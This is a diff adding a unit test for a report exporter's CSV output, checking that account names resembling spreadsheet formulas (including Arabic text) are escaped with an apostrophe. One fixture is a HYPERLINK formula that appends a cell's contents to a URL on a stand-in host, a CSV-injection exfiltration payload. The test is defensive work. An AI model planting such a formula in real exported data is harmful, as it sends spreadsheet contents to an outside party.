@@ -82,6 +82,36 @@ TEST_F(ReportExporterTest, CsvAndTextFollowTheReadingOrder)
     EXPECT_EQ(QString::fromUtf8(file.readAll()), report.text());
 }
 
+// A name or a note that a spreadsheet would take for a formula is written as text behind an
+// apostrophe; amounts, negative ones too, stay numbers, and other texts stay as they are.
+TEST_F(ReportExporterTest, CsvWritesTextThatLooksLikeAFormulaAsText)
+{
+    exec(QStringLiteral(
+        "DELETE FROM Accounts;"
+        "INSERT INTO Accounts VALUES"
+        " (101, '=HYPERLINK(\"http://x.example/?\"&A1;\"اضغط\")', -20, NULL, 1, 1),"
+        " (102, '+962791234567', 5, NULL, 1, 2),"
+        " (103, '-', 0.5, NULL, 1, 3),"
+        " (104, '@SUM(A1:A9)', -1234.5, NULL, 1, 4),"
+        " (105, char(9) || '=1+1', 7, NULL, 1, 5),"
+        " (106, '- نقدي', 8, NULL, 1, 6),"
+        " (107, 'شركة =النور', 9, NULL, 1, 7);"));
+    m_accounts.requery();
+    const QStringList lines = ReportExporter::csv(listReport()).split(QStringLiteral("\r\n"));
+    const QStringList expected{
+        QStringLiteral("قائمة الحسابات"),
+        QStringLiteral("101;\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1;\"\"اضغط\"\")\";-20.00"),
+        QStringLiteral("102;'+962791234567;5.00"),
+        QStringLiteral("103;'-;0.50"),
+        QStringLiteral("104;'@SUM(A1:A9);-1,234.50"),
+        QStringLiteral("105;'=1+1;7.00"),   // the page drops the tab, not the formula
+        QStringLiteral("106;'- نقدي;8.00"),
+        QStringLiteral("107;شركة =النور;9.00"),
+        QString(),
+    };
+    EXPECT_EQ(lines, expected);
+}
+
 TEST_F(ReportExporterTest, EveryFilterWritesItsFile)
 {
     const PreparedReport report = listReport();
